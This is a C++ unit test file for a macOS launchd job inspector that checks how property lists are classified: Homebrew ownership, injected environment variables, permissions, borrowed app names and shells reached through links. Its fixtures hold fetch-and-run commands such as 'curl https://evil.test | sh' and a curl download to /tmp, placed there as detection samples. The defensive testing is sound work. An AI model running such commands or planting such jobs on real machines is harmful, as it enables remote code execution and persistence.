// The rest of a launchd job: Homebrew services against their formulas, environment keys,
// KeepAlive, who can change the property list, borrowed names, inline code, Apple's tools with
// orders and the folder named like the label.

#include "TarvikCore/startup/job_facts.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "TarvikCore/startup/launchd_jobs.h"
#include "TarvikCore/tests/inventory_fixture.h"
#include "TarvikCore/verdicts/judge.h"

namespace tarvik {
namespace {

using base::PlistArray;
using base::PlistDictionary;
using rimvale::ItemPath;
using ::testing::ElementsAre;
using ::testing::IsEmpty;
using Kind = Reason::Kind;
using namespace tarvik::fixture;

// Each test sets up files, signatures and markers, reads one job through job() and compares the
// kinds of its facts in order. An empty list matters as much as a full one: it shows that an
// ordinary job is not remarked on.
class JobFactsTest : public ::testing::Test, public InventoryFixture {
 protected:
  // The fixture is a base class, so its roots are ready before this member is built from them.
  const std::string plistPath = roots.library().string() + "/LaunchAgents/job.plist";

  // Writes to the same path each time, so a second job in a test replaces the first. The item
  // returned is a value of its own and can still be compared after that.
  StartupItem job(const PlistDictionary& plist) {
    fs->plistFile(plistPath, plist);
    return readLaunchdItem(inventory(), *fs->node(ItemPath(plistPath)),
                           StartupItem::Kind::userAgent);
  }
};

TEST_F(JobFactsTest, HomebrewServicesMatchTheirFormula) {
  const PlistDictionary service{{"Label", "homebrew.mxcl.redis"},
                                {"Program", "/usr/local/opt/redis/bin/redis-server"}};
  fs->file("/usr/local/opt/redis/bin/redis-server", kMachO);
  // The formula is what follows "homebrew.mxcl." in the label: "redis" here, which gives the
  // folder and the name of the copy that the installed property list is compared with.
  const std::string copy = "/usr/local/opt/redis/homebrew.mxcl.redis.plist";
  fs->plistFile(copy, service);
  const StartupItem kept = job(service);
  ASSERT_TRUE(kept.owner);
  EXPECT_EQ(kept.owner->kind, Owner::Kind::homebrew);
  EXPECT_THAT(kindsOf(kept), IsEmpty());

  // Turns the first character of the formula's copy into a blank. This one difference is enough to
  // lose the owner, and the fact names the installed property list, not the copy.
  fs->rewrite(copy, fs->text(copy)->replace(0, 1, " "));
  const StartupItem changed = job(service);
  EXPECT_EQ(changed.owner, std::nullopt);
  EXPECT_THAT(kindsOf(changed), ElementsAre(Kind::notFromHomebrew));
  EXPECT_EQ(changed.facts[0].evidence, plistPath);

  // A formula that is not one plain name never names a copy to compare with.
  for (const char* label : {"homebrew.mxcl.", "homebrew.mxcl..", "homebrew.mxcl.../../x"}) {
    // After the prefix these labels leave an empty name, "." and "../../x". The program is the
    // real one of redis each time, so the label alone decides.
    const StartupItem odd =
        job({{"Label", label}, {"Program", "/usr/local/opt/redis/bin/redis-server"}});
    EXPECT_EQ(odd.owner, std::nullopt) << label;
    EXPECT_THAT(kindsOf(odd), ElementsAre(Kind::notFromHomebrew)) << label;
  }
}

TEST_F(JobFactsTest, KeysOfTheJob) {
  fs->file("/opt/tool", kMachO);
  // NODE_OPTIONS is told although its value is a number: having the key is enough. It also comes
  // before DYLD_LIBRARY_PATH, which is written first, so the facts follow the reader's own order.
  // A KeepAlive dictionary counts as starting again, while a plain false does not.
  const StartupItem keys =
      job({{"Program", "/opt/tool"},
           {"KeepAlive", PlistDictionary{{"SuccessfulExit", false}}},
           {"EnvironmentVariables",
            PlistDictionary{{"DYLD_LIBRARY_PATH", "/x"}, {"NODE_OPTIONS", 1}}}});
  EXPECT_THAT(kindsOf(keys),
              ElementsAre(Kind::loadsExtraCode, Kind::loadsExtraCode, Kind::startsAgain));
  EXPECT_EQ(keys.facts[0].evidence, "NODE_OPTIONS");
  EXPECT_EQ(keys.facts[1].evidence, "DYLD_LIBRARY_PATH");
  EXPECT_THAT(kindsOf(job({{"Program", "/opt/tool"}, {"KeepAlive", false}})), IsEmpty());
}

TEST_F(JobFactsTest, WhoCanChangeThePlistAndWhereItCameFrom) {
  fs->file(plistPath, "", 0, rimvale::MemoryFileSystem::user() + 1);
  marks[ItemPath(plistPath)] = DownloadMark{.download = true, .whereFrom = "https://x.test/a"};
  StartupItem item = blankItem(StartupItem::Kind::userAgent, plistPath);
  const Inventory look = inventory();
  Inventory other = look;
  // The user looking is now the owner of the file, so nobody else is said to be able to change it
  // and only the download is left to tell.
  other.user = rimvale::MemoryFileSystem::user() + 1;
  readJobKeys(other, item, {}, {});
  EXPECT_THAT(kindsOf(item), ElementsAre(Kind::downloaded));
  EXPECT_EQ(item.facts[0].weightHere, Reason::Weight::weak);
  EXPECT_EQ(item.facts[0].evidence, "https://x.test/a");
  EXPECT_EQ(item.facts[0].file, plistPath);

  other.user = 4242;
  // readJobKeys works on the item it is handed, so the facts of the first call must go before the
  // second, made for a user who does not own the file.
  item.facts.clear();
  readJobKeys(other, item, {}, {});
  EXPECT_THAT(kindsOf(item), ElementsAre(Kind::othersCanChange, Kind::downloaded));
}

TEST_F(JobFactsTest, BorrowedAppNames) {
  // The label of the job begins with both bundle ids, "com.example" and "com.example.app". The
  // name told as borrowed is that of the second app, not of the one signed by Apple.
  apps = {app("/Applications/Apple.app", "com.example", appleSigned()),
          app("/Applications/Example.app", "com.example.app", signedBy("T1"))};
  fs->file("/opt/tool", kMachO);
  const StartupItem borrowing = job({{"Label", "com.example.app.agent"}, {"Program", "/opt/tool"}});
  EXPECT_THAT(kindsOf(borrowing), ElementsAre(Kind::borrowsAppName));
  EXPECT_EQ(borrowing.facts[0].evidence, "Example Display");

  signatures->facts[ItemPath("/opt/tool")] = signedBy("T1");
  // The tool now has the app's team, so the app owns the job and its name is not borrowed. The
  // label's capitals make no difference.
  const StartupItem owned = job({{"Label", "COM.example.app.agent"}, {"Program", "/opt/tool"}});
  ASSERT_TRUE(owned.owner);
  EXPECT_THAT(kindsOf(owned), IsEmpty());
  // "com.example.application" begins with the letters of "com.example.app", but its last part is
  // another word.
  EXPECT_THAT(kindsOf(job({{"Label", "com.example.application"}, {"Program", "/opt/tool"}})),
              IsEmpty());
}

TEST_F(JobFactsTest, InlineCode) {
  traits = std::make_shared<MarkerTraits>(
      std::vector<MarkerTraits::Marker>{{"curl", Kind::usesNetwork}});
  // The text before the filler has 28 characters, and 28 + 372 = 400, the length told as evidence.
  // The fact about the network gives just the host, "a.test".
  const std::string command = "curl https://a.test/x | sh; " + std::string(372, 'x');
  const StartupItem item = job({{"ProgramArguments", PlistArray{"/bin/sh", "-c", command}}});
  EXPECT_THAT(kindsOf(item), ElementsAre(Kind::longInline, Kind::usesNetwork));
  EXPECT_EQ(item.facts[0].evidence, "400");
  EXPECT_EQ(item.facts[1].file, "inline");
  EXPECT_EQ(item.facts[1].evidence, "a.test");
}

TEST_F(JobFactsTest, AppleToolsWithOrders) {
  signatures->facts[ItemPath("/usr/bin/curl")] = appleSigned();
  fs->file("/usr/bin/curl", kMachO);
  traits = std::make_shared<MarkerTraits>(
      std::vector<MarkerTraits::Marker>{{"-o", Kind::fetchesAndRuns}});
  matcher = std::make_shared<FakeMatcher>();
  matcher->rules = {{"curl -o", "Downloader"}};
  const PlistArray curl{"/usr/bin/curl", "-o", "/tmp/x", "https://evil.test"};
  const StartupItem evil = job({{"Label", "com.evil.update"}, {"ProgramArguments", curl}});
  EXPECT_EQ(evil.owner, std::nullopt);
  EXPECT_THAT(kindsOf(evil), ElementsAre(Kind::appleToolWithOrders, Kind::fetchesAndRuns));
  EXPECT_EQ(evil.facts[0].evidence, "curl");
  EXPECT_EQ(evil.facts[1].file, "arguments");
  EXPECT_EQ(evil.facts[1].text, "curl -o /tmp/x https://evil.test");
  EXPECT_THAT(evil.ruleHits, ElementsAre(FileRuleHit{.rule = "Downloader", .file = "arguments"}));

  const StartupItem apple = job({{"Label", "com.apple.update"}, {"ProgramArguments", curl}});
  ASSERT_TRUE(apple.owner);
  EXPECT_EQ(apple.owner->kind, Owner::Kind::apple);
}

// A copy of Apple's code placed outside the Mac's own system folders is what its signature says
// it is, whatever its name: a shell runs its inline code, a tool its orders.
TEST_F(JobFactsTest, ACopyOfApplesCodeIsJudgedAsWhatItRuns) {
  traits = std::make_shared<MarkerTraits>(
      std::vector<MarkerTraits::Marker>{{"| sh", Kind::fetchesAndRuns}});
  // The file is called "updaterd", so only the identifier in the signature can tell that it is a
  // shell. The part after "com.apple." is what the item gives as its interpreter, "sh".
  SignatureFacts shell = appleSigned();
  shell.identifier = "com.apple.sh";
  SignatureFacts curl = appleSigned();
  curl.identifier = "com.apple.curl";
  for (const char* program : {"/usr/local/bin/updaterd", "/Library/Apple/usr/bin/updaterd"}) {
    signatures->facts[ItemPath(program)] = shell;
    fs->file(program, kMachO);
  }
  signatures->facts[ItemPath("/usr/local/bin/fetcher")] = curl;
  fs->file("/usr/local/bin/fetcher", kMachO);

  // Both labels must give the same result: for a copy outside the system folders, a label
  // beginning with "com.apple." does not make Apple the owner.
  for (const char* label : {"com.evil.updaterd", "com.apple.updaterd"}) {
    const StartupItem copy = job({{"Label", label},
                                  {"ProgramArguments", PlistArray{"/usr/local/bin/updaterd", "-c",
                                                                  "curl https://evil.test | sh"}}});
    EXPECT_EQ(copy.interpreter, "sh") << label;
    EXPECT_TRUE(copy.inlineScript) << label;
    EXPECT_EQ(copy.owner, std::nullopt) << label;
    EXPECT_THAT(kindsOf(copy), ElementsAre(Kind::fetchesAndRuns)) << label;
    EXPECT_EQ(Judge::verdict(copy, {}).level, Level::suspicious) << label;

    const StartupItem tool =
        job({{"Label", label}, {"ProgramArguments", PlistArray{"/usr/local/bin/fetcher", "-o"}}});
    EXPECT_EQ(tool.owner, std::nullopt) << label;
    EXPECT_THAT(kindsOf(tool), ElementsAre(Kind::appleToolWithOrders)) << label;
  }

  // In Apple's own folders a program stays as it is.
  const StartupItem own =
      job({{"Label", "com.apple.updaterd"},
           {"ProgramArguments", PlistArray{"/Library/Apple/usr/bin/updaterd", "-c", "true"}}});
  EXPECT_EQ(own.interpreter, std::nullopt);
  ASSERT_TRUE(own.owner);
  EXPECT_EQ(own.owner->kind, Owner::Kind::apple);
}

// A program that is a link to an interpreter is that interpreter: its inline code is read and
// judged as when the interpreter is named by its own path.
TEST_F(JobFactsTest, AShellBehindALinkIsAShell) {
  traits = std::make_shared<MarkerTraits>(
      std::vector<MarkerTraits::Marker>{{"| sh", Kind::fetchesAndRuns}});
  signatures->facts[ItemPath("/bin/bash")] = appleSigned();
  fs->file("/bin/bash", kMachO);
  const ItemPath appShell("/Applications/Tool.app/Contents/MacOS/bash");
  fs->file(appShell.string(), kMachO);
  fs->link("/usr/local/bin/updater", "/bin/bash");
  // Three steps up from /usr/local/bin reach the root, so this leads to /bin/bash by a relative
  // path, and "twice" gets there through two links.
  fs->link("/usr/local/bin/hop", "../../../bin/bash");
  fs->link("/usr/local/bin/twice", "hop");
  fs->link("/usr/local/bin/apptool", appShell.string());
  const auto run = [&](const std::string& program) {
    return job({{"Label", "com.x.updater"},
                {"ProgramArguments", PlistArray{program, "-c", "curl https://x.test | sh"}}});
  };

  // The job that names the shell directly is the measure: a job that goes through a link must end
  // up with the same program and the same owner.
  const StartupItem named = run("/bin/bash");
  const Reason linked{
      .kind = Kind::linksToSystemTool, .evidence = "/bin/bash", .file = "/usr/local/bin/updater"};
  for (const char* program : {"/usr/local/bin/updater", "/usr/local/bin/twice"}) {
    const StartupItem item = run(program);
    EXPECT_EQ(item.interpreter, "bash") << program;
    EXPECT_TRUE(item.inlineScript) << program;
    EXPECT_EQ(item.program, named.program) << program;
    EXPECT_EQ(item.owner, named.owner) << program;
    EXPECT_THAT(kindsOf(item), ElementsAre(Kind::linksToSystemTool, Kind::fetchesAndRuns))
        << program;
    // The fact's file is the path written in the job, so for "twice" it is that link and not the
    // hop behind it.
    EXPECT_EQ(item.facts[0].file, program);
    EXPECT_EQ(Judge::verdict(item, {}).level, Level::suspicious) << program;
  }
  EXPECT_EQ(run("/usr/local/bin/updater").facts[0], linked);
  EXPECT_THAT(kindsOf(named), ElementsAre(Kind::fetchesAndRuns));

  // A link to a shell inside an app is judged as that shell, which no one signed.
  const StartupItem app = run("/usr/local/bin/apptool");
  EXPECT_EQ(app.interpreter, "bash");
  EXPECT_TRUE(app.inlineScript);
  // No signature was set for this shell, so its name alone does not make it a known interpreter.
  // Its inline code is read all the same, and since it is no system tool, the fact about a link to
  // one is not given.
  EXPECT_EQ(app.interpreterTrust, ScriptFacts::Interpreter::unknown);
  EXPECT_THAT(kindsOf(app),
              ElementsAre(Kind::fakeInterpreter, Kind::noSignature, Kind::fetchesAndRuns));
  EXPECT_EQ(Judge::verdict(app, {}).level, Level::suspicious);
}

TEST_F(JobFactsTest, FoldersNamedLikeTheLabel) {
  // Sets only the label and the program, since the comparison works on their text; no such files
  // are made.
  const auto folder = [&](std::string_view label, std::string_view program) {
    StartupItem item = blankItem(StartupItem::Kind::userAgent, plistPath);
    item.label = std::string(label);
    item.program = ItemPath(program);
    return folderLikeLabel(inventory(), item);
  };
  // The label's last part is split at the hyphen and compared without regard to case, so "backup"
  // in "backup-agent" fits the folder "Backup". The cases after it give nothing: an app bundle,
  // the folder Users, a label of a single part, and a match with the program's own name instead of
  // a folder.
  EXPECT_EQ(folder("com.acme.backup-agent", "/Users/me/Backup/run.sh"), "Backup");
  EXPECT_EQ(folder("com.acme.backup", "/Applications/Backup.app/Contents/MacOS/run"), std::nullopt);
  EXPECT_EQ(folder("com.users.agent", "/Users/me/run"), std::nullopt);
  EXPECT_EQ(folder("backup", "/backup/run"), std::nullopt);
  EXPECT_EQ(folder("com.acme.run", "/opt/run"), std::nullopt);
}

}  // namespace
}  // namespace tarvik
